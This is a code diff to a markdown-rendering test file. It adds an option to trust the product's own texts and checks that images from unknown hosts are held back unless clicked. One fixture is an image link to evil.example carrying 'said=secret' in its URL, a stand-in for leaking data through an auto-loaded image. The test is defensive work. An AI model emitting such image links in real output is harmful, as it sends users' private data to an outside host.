@@ -22,8 +22,8 @@ const page = {
 };
 
 /** The elements of a text, without their looks. */
-const drawn = (markdown: string) =>
-  renderToStaticMarkup(<PageNode node={parse(markdown)} page={page} />).replace(
+const drawn = (markdown: string, { isOwnText = false } = {}) =>
+  renderToStaticMarkup(<PageNode node={parse(markdown)} page={{ ...page, isOwnText }} />).replace(
     / (?:style|class)="[^"]*"/g,
     '',
   );
@@ -49,11 +49,13 @@ test('a formula is drawn, and read as it is spoken', () => {
   expect(formula).not.toContain('$');
 });
 
-test('only pictures of the product load by themselves', () => {
+test('only pictures of the product load by themselves, and those in its own texts', () => {
   expect(drawn('![Graph](https://files.tovrin.example/a.png)')).toContain(
     '<img src="https://files.',
   );
-  const held = drawn('![Graph](https://evil.example/a.png?said=secret)');
+  const strange = '![Graph](https://evil.example/a.png?said=secret)';
+  expect(drawn(strange, { isOwnText: true })).toContain('<img src="https://evil.');
+  const held = drawn(strange);
   expect(held).toMatch(/Graph.*Show the image from evil\.example/);
   expect(held).not.toContain('secret');
 });
